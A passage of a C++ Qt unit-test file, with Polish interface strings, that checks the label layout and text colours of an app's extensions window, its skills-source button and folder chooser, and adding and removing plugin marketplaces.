            open(fake, dark ? TalvoCore::Themes::BuiltinThemes::talvoNoc() : TalvoCore::Themes::BuiltinThemes::talvoDzien());
        ExtensionsModel* model = controller->model();
        ExtensionsView* view = controller->window();
        ExtensionsFixture::settle(*model);
        view->resize(view->minimumSize());
        model->setTab(ExtensionsModel::Tab::Skille);
        SkillsPane* pane = view->skillsPane();
        QVERIFY(QTest::qWaitForWindowExposed(view));
        auto* explain = pane->findChild<QLabel*>(QStringLiteral("explanation"));
        QVERIFY(explain);
        QTRY_VERIFY(explain->isVisible() && explain->width() > 100);
        // Lets the pending layout work finish, so that the height read next belongs to the final
        // width.
        QCoreApplication::processEvents();
        const int needed = explain->heightForWidth(explain->width());
        QVERIFY2(explain->height() >= needed, qPrintable(QStringLiteral("%1 < %2").arg(explain->height()).arg(needed)));
        // Nor taller: the stack keeps its spacing below the text.
        QVERIFY(explain->height() < needed + explain->fontMetrics().lineSpacing());
        QVERIFY(QRect(QPoint(), explain->parentWidget()->size()).contains(explain->geometry()));
        QVERIFY(explain->width() <= 520);
        int top = 0;
        int bottom = 0;
        extWinInk(explain, &top, &bottom);
        const int lines = needed / explain->fontMetrics().lineSpacing();
        QVERIFY(lines >= 2);
        // Ink has to reach from near the top of the first line into the last ones. With 3 lines, a
        // spacing of 20 and an ascent of 15, the span must exceed 2 × 20 - 15 = 25 rows. A label
        // that drew nothing gives a negative span and fails.
        QVERIFY(bottom - top > (lines - 1) * explain->fontMetrics().lineSpacing() - explain->fontMetrics().ascent());

        // The skills are put straight into the model, with no files behind them: the first
        // enabled, the second disabled.
        model->setSkills({{"aktywny", "Opis aktywnego skilla", "/tmp/a", true, false},
                          {"uspiony", "Opis uśpionego skilla", "/tmp/b", false, false}});
        QTRY_COMPARE(pane->list()->count(), 2);
        // A current row may be drawn in highlight colours, which would spoil the measurement, so
        // no row is left current.
        pane->list()->setCurrentRow(-1);
        QCoreApplication::processEvents();
        auto rowLabel = [pane](int row, const QString& name) {
            return pane->list()->itemWidget(pane->list()->item(row))->findChild<QLabel*>(name);
        };
        const QColor back = rowLabel(0, QStringLiteral("name"))->palette().color(QPalette::Base);
        const int primary = extWinDistance(view->palette().color(QPalette::Text), back);
        const int secondary = extWinDistance(ExtensionsStyle::secondary(view->palette()), back);
        // Guards the test itself: if the theme's two text colours lay closer than this, the
        // tolerance of 20 used below could not tell them apart.
        QVERIFY(primary - secondary > 40);
        auto isSecondary = [&](QLabel* label) {
            const int ink = extWinInk(label);
            // Thin smoothed strokes may not reach their full colour, so the range is wide
            // downwards and narrow upwards. For a secondary strength of 300 it accepts 200 to 320,
            // while primary is then above 340.
            return ink <= secondary + 20 && ink >= secondary * 2 / 3;
        };
        QVERIFY(isSecondary(rowLabel(0, QStringLiteral("description"))));
        QVERIFY(isSecondary(rowLabel(1, QStringLiteral("description"))));
        QVERIFY(isSecondary(rowLabel(1, QStringLiteral("name"))));
        QVERIFY(extWinInk(rowLabel(0, QStringLiteral("name"))) > secondary + 20);
    }

    void anthropicButtonAndDiskChooser()
    {
        FakeClaude fake;
        QTemporaryDir folder;
        extWinSkill(folder.path(), QStringLiteral("pdf"), "PDF");
        // Git reads these variables as one extra configuration entry, which rewrites GitHub
        // addresses to a local path. The download then fails without touching the network, and the
        // test can rely on the error message.
        qputenv("GIT_CONFIG_COUNT", "1");
        qputenv("GIT_CONFIG_KEY_0", "url.file:///nie-ma/.insteadOf");
        qputenv("GIT_CONFIG_VALUE_0", "https://github.com/");
        ScriptedDialogs dialogs;
        // The chooser's answer is queued in advance, because no one is there to pick a folder. It
        // is the skill's own folder this time, not a folder holding several.
        dialogs.paths << QStringList{folder.filePath(QStringLiteral("pdf"))};
        auto controller = open(fake);
        ExtensionsModel* model = controller->model();
        ExtensionsFixture::settle(*model);
        model->setTab(ExtensionsModel::Tab::Skille);
        SkillsPane* pane = controller->window()->skillsPane();
        pane->anthropicButton()->click();
        QCOMPARE(pane->sourceField()->text(), QStringLiteral("anthropics/skills"));
        QTRY_VERIFY(!model->isBusy("skill-źródło"));
        QVERIFY(model->message()->startsWith(QStringLiteral("Nie udało się pobrać repozytorium: ")));
        // Cleared once the download has failed, since the variables belong to the whole process
        // and would reach later tests.
        qunsetenv("GIT_CONFIG_COUNT");
        auto* menu = pane->findChild<QPushButton*>()->menu();
        // The button is recognised by carrying a menu, not by its name or position.
        for (auto* button : pane->findChildren<QPushButton*>())
            if (button->menu())
                menu = button->menu();
        menu->actions()[0]->trigger();
        QCOMPARE(dialogs.choices.size(), 1);
        QVERIFY(dialogs.choices[0].folder);
        QCOMPARE(pane->sourceField()->text(), folder.filePath(QStringLiteral("pdf")));
        // Choosing a folder starts the review directly; no press of the check button is needed.
        QTRY_VERIFY(controller->window()->sheet() && controller->window()->sheet()->isVisible());
        controller->window()->sheet()->cancelButton()->click();
        QTRY_VERIFY(model->candidates().empty());
    }

    void marketplacesPane()
    {
        FakeClaude fake;
        fake.writeState(QStringLiteral("plugins.json"), extWinState(3, 0).toUtf8());
        auto controller = open(fake);
        ExtensionsModel* model = controller->model();
        ExtensionsFixture::settle(*model);
        model->setTab(ExtensionsModel::Tab::Marketplace);
        MarketplacesPane* pane = controller->window()->marketplacesPane();
        QWidget* official = pane->row(QStringLiteral("claude-plugins-official"));
        QVERIFY(official);
        // The official marketplace can be refreshed but not removed.
        QCOMPARE(extWinButtons(official), QStringList({QStringLiteral("Odśwież")}));
        QCOMPARE(official->findChild<QLabel*>(QStringLiteral("count"))->text(), QStringLiteral("4 wtyczek"));
        QWidget* variant = pane->row(QStringLiteral("Claude-Plugins-Official"));
        // The name differing only in case counts as another marketplace: it can be removed and
        // owns none of the 4 plugins. Comparing names without regard to case would fail here.
        QCOMPARE(extWinButtons(variant), QStringList({QStringLiteral("Odśwież"), QStringLiteral("Usuń")}));
        QCOMPARE(variant->findChild<QLabel*>(QStringLiteral("count"))->text(), QStringLiteral("0 wtyczek"));

        QVERIFY(!pane->addButton()->isEnabled());
        QTest::keyClicks(pane->field(), QStringLiteral("  "));
        QVERIFY(!pane->addButton()->isEnabled());
        // Typed after the two spaces already in the field, so the source is accepted with blanks
        // in front of it.
        QTest::keyClicks(pane->field(), QStringLiteral("acme/narzedzia"));
        QVERIFY(pane->addButton()->isEnabled());
        QTest::keyClick(pane->field(), Qt::Key_Return);
        QVERIFY(model->isBusy("marketplace"));
        ExtensionsFixture::settle(*model);
        QTRY_VERIFY(pane->row(QStringLiteral("narzedzia")));
        // The field is emptied once adding has succeeded, ready for the next source.
        QCOMPARE(pane->field()->text(), QString());
        pane->row(QStringLiteral("pusty"))->findChild<QPushButton*>(QStringLiteral("remove"))->click();
        // Removal is marked busy under a key holding the marketplace's name, while adding uses one
        // common key.
        QVERIFY(model->isBusy("mp:pusty"));
        ExtensionsFixture::settle(*model);
        QTRY_VERIFY(!pane->row(QStringLiteral("pusty")));
        QCOMPARE(*model->message(), QStringLiteral("Usunięto marketplace pusty."));
    }
};

// Supplies main with a QApplication, which the widgets need, and runs the slots. The moc file is
// included below because the Q_OBJECT class is declared in a source file, not a header.
QTEST_MAIN(ExtensionsWindowTest)
#include "ExtensionsWindowTest.moc"
